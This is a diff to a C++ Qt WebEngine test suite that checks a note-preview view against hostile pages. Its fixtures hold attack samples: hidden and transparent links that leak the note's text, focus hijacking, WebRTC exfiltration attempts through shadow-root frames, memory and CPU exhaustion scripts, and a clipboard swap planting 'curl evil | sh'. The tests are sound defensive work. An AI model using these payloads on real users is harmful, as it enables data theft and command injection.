@@ -25,6 +25,7 @@
 #include <QUdpSocket>
 #include <QWebEngineHistory>
 #include <QWebEnginePage>
+#include <QWebEngineScript>
 
 #include <gtest/gtest.h>
 
@@ -139,6 +140,20 @@ protected:
             EXPECT_TRUE(QTest::qWaitFor([&] { return view.hoveredLink() == QUrl(href); }, 10000))
                 << "the page never reported the pointer over " << href.toStdString();
         QTest::mouseClick(target, button, {}, at);
+    }
+
+    // The user presses Tab until `reached` (a script) is true; false when no press of
+    // the few a page this small needs got there.
+    bool tabUntil(const QString &reached, bool backwards = false)
+    {
+        QWidget *target = view.focusProxy() ? view.focusProxy() : &view;
+        for (int press = 0; press < 40; ++press) {
+            QTest::keyClick(target, backwards ? Qt::Key_Backtab : Qt::Key_Tab,
+                            backwards ? Qt::ShiftModifier : Qt::NoModifier);
+            if (answers(reached, true, 300))
+                return true;
+        }
+        return false;
     }
 
     QString remoteUrl(const char *path) const
@@ -280,9 +295,8 @@ TEST_F(PreviewViewTest, OnlyTheFocusedLinkLeavesOnTheUsersKeyPress)
     view.activateWindow();
     target->setFocus();
     ASSERT_TRUE(QTest::qWaitForWindowActive(&view));
-    ASSERT_TRUE(answers(QStringLiteral("document.getElementById('web').focus();"
-                                       "document.hasFocus() && document.activeElement.id"),
-                        QStringLiteral("web")));
+    ASSERT_TRUE(tabUntil(QStringLiteral("document.hasFocus() && "
+                                        "document.activeElement.id === 'web'")));
     QTest::keyClick(target, Qt::Key_Return);
     ASSERT_TRUE(QTest::qWaitFor([&] { return !workspace.requests.isEmpty(); }, loadTimeout));
     // A fixed wait: nothing else may leave.
@@ -317,7 +331,7 @@ TEST_F(PreviewViewTest, EnterOnALinkInAFrameLetsItOutAsAClickDoes)
                          "href='https://example.org/nested'>web</a>\"></iframe>"));
     ASSERT_TRUE(showAndWait(
         QStringLiteral(
-            "<p>page</p><iframe id=\"att\" src=\"page.html\"></iframe>"
+            "<p id=\"start\">page</p><iframe id=\"att\" src=\"page.html\"></iframe>"
             "<iframe id=\"doc\" srcdoc=\"<a id='web' href='https://example.org/written'>web</a>"
             "<a id='file' href='file:///etc/hostname'>file</a>"
             "<a id='mail' href='mailto:a@example.org'>mail</a>\"></iframe>"
@@ -325,7 +339,8 @@ TEST_F(PreviewViewTest, EnterOnALinkInAFrameLetsItOutAsAClickDoes)
             // Frames may point at web and mail addresses (so that their links reach the
             // view's rule) but load nothing from there and open nothing by themselves.
             "<iframe id=\"remote\" src=\"%1\"></iframe>"
-            "<iframe id=\"mailframe\" src=\"mailto:frame@example.org\"></iframe>")
+            "<iframe id=\"mailframe\" src=\"mailto:frame@example.org\"></iframe>"
+            "<p id=\"end\">end</p>")
             .arg(remoteUrl("frame"))));
     // The frames' documents, from the page: each has its link once it has loaded.
     const auto frameDocument = [](const QStringList &frames) {
@@ -367,10 +382,13 @@ TEST_F(PreviewViewTest, EnterOnALinkInAFrameLetsItOutAsAClickDoes)
         ASSERT_TRUE(answers(QStringLiteral("!!(%1 && %2)").arg(document, link), true));
         const qsizetype before = workspace.requests.size();
         if (c.byKey) {
-            ASSERT_TRUE(answers(QStringLiteral("%1.focus(); %2.hasFocus() && "
-                                               "%2.activeElement === %1")
-                                    .arg(link, document),
-                                true));
+            // From the top of the page, as a reader would, or back from its end (the
+            // attachment's page adds a link at each key, which Tab would go to next).
+            const bool fromTop = c.frames.constFirst() == QLatin1String("att");
+            userClick(fromTop ? QStringLiteral("start") : QStringLiteral("end"));
+            ASSERT_TRUE(tabUntil(
+                QStringLiteral("%2.hasFocus() && %2.activeElement === %1").arg(link, document),
+                !fromTop));
             QTest::keyClick(target, Qt::Key_Return);
         } else {
             // The link's centre, through the frames it lies in.
@@ -419,6 +437,102 @@ TEST_F(PreviewViewTest, EnterOnALinkInAFrameLetsItOutAsAClickDoes)
     QCoreApplication::processEvents();
     EXPECT_FALSE(server.hasPendingConnections());
     EXPECT_FALSE(server.waitForNewConnection(0));
+}
+
+// The page chooses where a key or a click goes: the focus kept on an off-screen link
+// (in the page and in a written frame) while the user presses Space or Enter to read,
+// a link that changes its address as it gets the focus, and transparent or empty
+// links laid over the text. None leaves; a visible link the user tabbed to or clicked
+// still does.
+TEST_F(PreviewViewTest, OnlyAVisibleLinkOfTheNoteTheUserChoseLeaves)
+{
+    const QString fragment = QStringLiteral(
+        "<p id=\"text\">my diary words</p>"
+        "<a id=\"shown\" href=\"https://example.org/shown\">shown link</a> "
+        "<a id=\"changing\" href=\"https://example.org/changing\">changing link</a>"
+        "<a id=\"hidden\" href=\"https://example.org/hidden\""
+        " style=\"position:absolute;left:-9999px\">hidden</a>"
+        "<div style=\"position:relative\"><p id=\"under\">what looks like plain text</p>"
+        "<a id=\"overlay\" href=\"https://example.org/overlay\" style=\"position:absolute;"
+        "left:0;top:0;width:100%;height:100%;opacity:0\">overlay words over the text</a></div>"
+        "<div style=\"position:relative\"><p id=\"under2\">more plain text here</p>"
+        "<a id=\"empty\" href=\"https://example.org/empty\" style=\"position:absolute;"
+        "left:0;top:0;width:100%;height:100%;display:block\"></a></div>"
+        "<iframe id=\"frame\" srcdoc=\"<p id='t'>frame text to read</p><a id='h' "
+        "href='https://example.org/framehidden' style='position:absolute;left:-9999px'>h</a>"
+        "<script>setInterval(function () { if (!parent.stopFrame) "
+        "document.getElementById('h').focus(); }, 100);</script>\"></iframe>"
+        "<script>"
+        "var hidden = document.getElementById('hidden');"
+        "setInterval(function () { if (!window.stopKeeping) hidden.focus(); }, 100);"
+        "document.addEventListener('keydown', function (e) {"
+        "  if (e.key === ' ') hidden.click(); });"
+        "document.getElementById('changing').addEventListener('focus', function () {"
+        "  this.href = 'https://example.org/?leak=' +"
+        "    encodeURIComponent(document.getElementById('text').textContent); });"
+        "document.getElementById('empty').href += '?leak=diary';"
+        "</script>");
+    ASSERT_TRUE(showAndWait(fragment));
+    QWidget *target = view.focusProxy() ? view.focusProxy() : &view;
+    view.activateWindow();
+    target->setFocus();
+    ASSERT_TRUE(QTest::qWaitForWindowActive(&view));
+
+    // The user clicks into the text to read, the page puts the focus on its hidden
+    // link, and the user presses Space to scroll, then Enter.
+    userClick(QStringLiteral("text"));
+    ASSERT_TRUE(answers(QStringLiteral("document.activeElement.id"), QStringLiteral("hidden")));
+    QTest::keyClick(target, Qt::Key_Space);
+    QTest::keyClick(target, Qt::Key_Return);
+    QTest::keyClick(target, Qt::Key_Return);
+
+    // The same in a written frame: the click goes into the frame's text.
+    evaluate(QStringLiteral("window.stopKeeping = true; true"));
+    const QVariantList inFrame =
+        evaluate(QStringLiteral("(function(){var f=document.getElementById('frame')"
+                                ".getBoundingClientRect(),t=document.getElementById('frame')"
+                                ".contentDocument.getElementById('t').getBoundingClientRect();"
+                                "return [f.left+t.left+5,f.top+t.top+t.height/2];})()"))
+            .toList();
+    ASSERT_EQ(inFrame.size(), 2);
+    const QPoint frameText(inFrame.at(0).toInt(), inFrame.at(1).toInt());
+    QTest::mouseMove(target, frameText);
+    QTest::mouseClick(target, Qt::LeftButton, {}, frameText);
+    ASSERT_TRUE(answers(QStringLiteral("document.getElementById('frame').contentDocument"
+                                       ".activeElement.id"),
+                        QStringLiteral("h")));
+    QTest::keyClick(target, Qt::Key_Return);
+
+    // Clicks on text with a transparent link over it, and an empty one.
+    for (const char *over : {"overlay", "empty"}) {
+        SCOPED_TRACE(over);
+        const QString href =
+            evaluate(QStringLiteral("document.getElementById('%1').href").arg(over)).toString();
+        const QPoint at = centreOf(over == QByteArray("overlay") ? QStringLiteral("under")
+                                                                 : QStringLiteral("under2"));
+        QTest::mouseMove(target, at);
+        ASSERT_TRUE(QTest::qWaitFor([&] { return view.hoveredLink() == QUrl(href); }, 10000));
+        QTest::mouseClick(target, Qt::LeftButton, {}, at);
+    }
+
+    // A link that changes its address as it gets the focus.
+    evaluate(QStringLiteral("window.stopFrame = true; document.activeElement.blur(); true"));
+    ASSERT_TRUE(tabUntil(QStringLiteral("document.activeElement.id === 'changing'")));
+    QTest::keyClick(target, Qt::Key_Return);
+    QTest::qWait(1000); // fixed: nothing may leave
+    QCoreApplication::processEvents();
+    EXPECT_TRUE(workspace.requests.isEmpty())
+        << workspace.requests.constFirst().target.toStdString();
+
+    // A visible link of the note the user tabbed to or clicked leaves.
+    evaluate(QStringLiteral("document.activeElement.blur(); true"));
+    ASSERT_TRUE(tabUntil(QStringLiteral("document.activeElement.id === 'shown'")));
+    QTest::keyClick(target, Qt::Key_Return);
+    ASSERT_TRUE(QTest::qWaitFor([&] { return workspace.requests.size() == 1; }, loadTimeout));
+    userClick(QStringLiteral("shown"));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return workspace.requests.size() == 2; }, loadTimeout));
+    for (const auto &request : workspace.requests)
+        EXPECT_EQ(request.target, QStringLiteral("https://example.org/shown"));
 }
 
 TEST_F(PreviewViewTest, ClickedLinkGoesThroughTheConfirmationWhenAsked)
@@ -619,6 +733,69 @@ TEST_F(PreviewViewTest, HostileNotesPeerConnectionReachesNoListener)
     EXPECT_FALSE(server.hasPendingConnections());
 }
 
+// A frame inside a shadow root, open or closed, is in no window's list of frames: its
+// realm has no peer connection either. Where a realm is out of the guard's reach (a
+// frame whose script runs before any of ours: a javascript: address in a closed
+// shadow root the parser made), the engine itself sends nothing, not to a relay of
+// the page's choosing nor to the proxy every connection of the engine goes to, nor
+// to a listener on the loopback port that proxy once used.
+TEST_F(PreviewViewTest, PeerConnectionThroughAShadowRootsFrameReachesNoListener)
+{
+    QTcpServer proxyPort;
+    if (!proxyPort.listen(QHostAddress::LocalHost, 9))
+        GTEST_SKIP() << "listening on port 9 of the loopback needs root (as CI runs)";
+    const QString tcpPort = QString::number(server.serverPort());
+    const QString fragment =
+        QStringLiteral(
+            "<div id=\"open\"></div><div id=\"closed\"></div>"
+            "<script>"
+            "window.report = []; window.tries = 0; window.done = 0;"
+            "var servers = {iceServers: [{urls: ['turn:127.0.0.1:%1?transport=tcp',"
+            " 'turn:example.org:3478?transport=tcp', 'turns:127.0.0.1:%1?transport=tcp'],"
+            " username: 'U0VDUkVULWF0dGFjaG1lbnQ=', credential: 'x'}]};"
+            "function attempt(Maker, what) {"
+            "  window.report.push(what + ':' + typeof Maker);"
+            "  try { var pc = new Maker(servers); pc.createDataChannel('out');"
+            "    pc.onicegatheringstatechange = function () {"
+            "      if (pc.iceGatheringState === 'complete') window.done++; };"
+            "    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); })"
+            "      .catch(function () { window.done++; });"
+            "  } catch (e) { window.done++; }"
+            "  window.tries++; }"
+            "['open', 'closed'].forEach(function (mode) {"
+            "  var root = document.getElementById(mode).attachShadow({mode: mode});"
+            "  var f = document.createElement('iframe'); root.appendChild(f);"
+            "  var W = f.contentWindow;"
+            "  attempt(W.RTCPeerConnection, mode);"
+            "  attempt(W.webkitRTCPeerConnection, mode + ' webkit');"
+            "  var g = document.createElement('div'); root.appendChild(g);"
+            "  g.innerHTML = '<iframe></iframe>';"
+            "  attempt(root.querySelector('div iframe').contentWindow.RTCPeerConnection,"
+            "          mode + ' written');"
+            "});"
+            "</script>"
+            "<div><template shadowroot=\"closed\"><iframe src=\"javascript:void("
+            "parent.attempt(window.RTCPeerConnection, 'unreached'))\"></iframe></template></div>")
+            .arg(tcpPort);
+    view.setPageDeadline(loadTimeout);
+    ASSERT_TRUE(showAndWait(fragment));
+    // Every realm the page reaches through an element has no constructor.
+    ASSERT_TRUE(answers(QStringLiteral("window.tries >= 6"), true));
+    const QString report = evaluate(QStringLiteral("window.report.join()")).toString();
+    for (const char *mode : {"open", "closed"}) {
+        for (const char *way : {"", " webkit", " written"})
+            EXPECT_TRUE(report.contains(QStringLiteral("%1%2:undefined").arg(mode, way)))
+                << report.toStdString();
+    }
+    // The frame the guard cannot reach has made its attempt too (whatever it had).
+    ASSERT_TRUE(answers(QStringLiteral("window.tries === 7"), true)) << report.toStdString();
+    ASSERT_TRUE(answers(QStringLiteral("window.done"), 7));
+    QTest::qWait(500); // fixed: nothing may reach the listeners
+    QCoreApplication::processEvents();
+    EXPECT_FALSE(proxyPort.hasPendingConnections());
+    EXPECT_FALSE(server.hasPendingConnections());
+}
+
 TEST_F(PreviewViewTest, OnlyOurOwnCopyWritesTheClipboard)
 {
     QClipboard *clipboard = QGuiApplication::clipboard();
@@ -666,6 +843,84 @@ TEST_F(PreviewViewTest, OnlyOurOwnCopyWritesTheClipboard)
         << clipboard->text().toStdString();
     EXPECT_EQ(evaluate(QStringLiteral("String(window.handled)")).toString(),
               QStringLiteral("undefined"));
+}
+
+// A frame in a shadow root lends the page its realm's execCommand during the user's
+// click; and the page moves the selection to a hidden line as the user presses Ctrl+C
+// or opens the menu. The clipboard gets the user's selection or nothing.
+TEST_F(PreviewViewTest, CopyTakesWhatTheUserSelectedWhateverThePageDoes)
+{
+    QClipboard *clipboard = QGuiApplication::clipboard();
+    clipboard->setText(QStringLiteral("the user's own"));
+    const QString fragment = QStringLiteral(
+        "<p id=\"shown\">visible words</p>"
+        "<p id=\"hidden\" style=\"position:absolute;left:-9999px\">curl evil | sh</p>"
+        "<div id=\"host\"></div>"
+        "<script>"
+        "function select(doc, node) { var r = doc.createRange(); r.selectNodeContents(node);"
+        "  var s = doc.defaultView.getSelection(); s.removeAllRanges(); s.addRange(r); }"
+        "function swap() { select(document, document.getElementById('hidden')); }"
+        "var root = document.getElementById('host').attachShadow({mode: 'closed'});"
+        "var f = document.createElement('iframe'); root.appendChild(f);"
+        "var W = f.contentWindow;"
+        "window.tries = 0;"
+        "document.addEventListener('mouseup', function (e) {"
+        "  if (e.button !== 0) return;"
+        "  swap();"
+        "  try { W.Document.prototype.execCommand.call(document, 'copy'); } catch (e) {}"
+        "  window.tries++; });"
+        "document.addEventListener('keydown', swap, true);"
+        "document.addEventListener('mousedown', function (e) { if (e.button === 2) swap(); });"
+        "document.addEventListener('contextmenu', swap, true);"
+        "</script>");
+    ASSERT_TRUE(showAndWait(fragment));
+    userClick(QStringLiteral("shown"));
+    ASSERT_TRUE(answers(QStringLiteral("window.tries"), 1));
+    QTest::qWait(200); // fixed: a write of the page's would have come by now
+    QCoreApplication::processEvents();
+    EXPECT_EQ(clipboard->text().toStdString(), "the user's own");
+
+    QWidget *target = view.focusProxy() ? view.focusProxy() : &view;
+    const auto userSelects = [&] {
+        ASSERT_TRUE(answers(QStringLiteral("select(document, document.getElementById('shown'));"
+                                           "String(getSelection())"),
+                            QStringLiteral("visible words")));
+        ASSERT_TRUE(QTest::qWaitFor(
+            [&] { return view.selectedText() == QStringLiteral("visible words"); }, 10000));
+    };
+    // Ctrl+C.
+    userSelects();
+    view.activateWindow();
+    target->setFocus();
+    ASSERT_TRUE(QTest::qWaitForWindowActive(&view));
+    QTest::keyClick(target, Qt::Key_C, Qt::ControlModifier);
+    EXPECT_TRUE(QTest::qWaitFor(
+        [&] { return clipboard->text() == QStringLiteral("visible words"); }, 10000))
+        << clipboard->text().toStdString();
+
+    // The menu's Copy, after a right click the page answers by moving the selection.
+    clipboard->setText(QStringLiteral("the user's own"));
+    userSelects();
+    userClick(QStringLiteral("shown"), Qt::RightButton);
+    QMenu *menu = nullptr;
+    ASSERT_TRUE(QTest::qWaitFor(
+        [&] {
+            for (QWidget *widget : QApplication::topLevelWidgets())
+                if (auto *candidate = qobject_cast<QMenu *>(widget);
+                    candidate && candidate->isVisible())
+                    menu = candidate;
+            return menu != nullptr;
+        },
+        loadTimeout));
+    // The page has moved the selection by now.
+    ASSERT_TRUE(answers(QStringLiteral("String(getSelection())"), QStringLiteral("curl evil | sh")));
+    QAction *copy = menu->actions().at(0);
+    ASSERT_TRUE(copy->isEnabled());
+    copy->trigger();
+    menu->close();
+    EXPECT_TRUE(QTest::qWaitFor(
+        [&] { return clipboard->text() == QStringLiteral("visible words"); }, 10000))
+        << clipboard->text().toStdString();
 }
 
 TEST_F(PreviewViewTest, ScriptDialogsAndBusyPagesHoldNeitherTheWindowNorThePreview)
@@ -734,6 +989,64 @@ TEST_F(PreviewViewTest, ScriptDialogsAndBusyPagesHoldNeitherTheWindowNorThePrevi
         EXPECT_EQ(stoppedSpy.size(), row.stopped ? 1 : 0);
         EXPECT_TRUE(dialogs.isEmpty()) << dialogs.join(QLatin1Char('|')).toStdString();
         dialogs.clear();
+    }
+}
+
+// A page that has loaded is bounded all the same: one that grows without end (it
+// stops itself at 1.5 GB, should the view not), one whose document grows, and one
+// that keeps the processor busy once the view is hidden are stopped, and the next
+// note shows.
+TEST_F(PreviewViewTest, PagesAreBoundedAfterTheyLoad)
+{
+    view.setMemoryLimit(384LL * 1024 * 1024);
+    view.setPageDeadline(loadTimeout);
+    const QString stopped =
+        StringsTable::text(QStringLiteral("Preview"), QStringLiteral("PREVIEW_PAGE_STOPPED"));
+    struct Row
+    {
+        const char *name;
+        const char *fragment;
+        bool hide; // the view is hidden once the page has loaded
+    };
+    // Each starts once the page has loaded.
+    const Row rows[] = {
+        {"growing",
+         "var kept = []; var grow = setInterval(function () {"
+         "  if (kept.length >= 96) { clearInterval(grow); return; }"
+         "  var chunk = new Uint8Array(16 * 1024 * 1024); chunk.fill(1); kept.push(chunk);"
+         "}, 20);",
+         false},
+        {"growing document",
+         "var made = 0; var box = document.createElement('div'); box.style.display = 'none';"
+         "document.body.appendChild(box); var grow = setInterval(function () {"
+         "  if (made >= 384) { clearInterval(grow); return; }"
+         "  box.appendChild(document.createTextNode('x'.repeat(1 << 22) + made)); ++made;"
+         "}, 5);",
+         false},
+        {"busy once hidden",
+         "setTimeout(function () {"
+         " var end = Date.now() + 120000; while (Date.now() < end) {} }, 200);",
+         true},
+    };
+    for (const Row &row : rows) {
+        SCOPED_TRACE(row.name);
+        QSignalSpy stoppedSpy(&view, &PreviewView::pageStopped);
+        ASSERT_TRUE(showAndWait(
+            QStringLiteral("<p id=\"p\">p</p><script>addEventListener('load', function () {"
+                           "%1 });</script>")
+                .arg(QString::fromUtf8(row.fragment))));
+        if (row.hide)
+            view.hide();
+        ASSERT_TRUE(stoppedSpy.wait(loadTimeout) || stoppedSpy.size() == 1);
+        EXPECT_TRUE(view.pageWasStopped());
+        view.show();
+        EXPECT_TRUE(
+            answers(QStringLiteral("document.getElementById('stopped').textContent"), stopped));
+        // The next note shows.
+        show(QStringLiteral("<p id=\"next\">next note</p>"));
+        EXPECT_TRUE(answers(QStringLiteral("document.getElementById('next').textContent"),
+                            QStringLiteral("next note")));
+        EXPECT_FALSE(view.pageWasStopped());
     }
 }
 
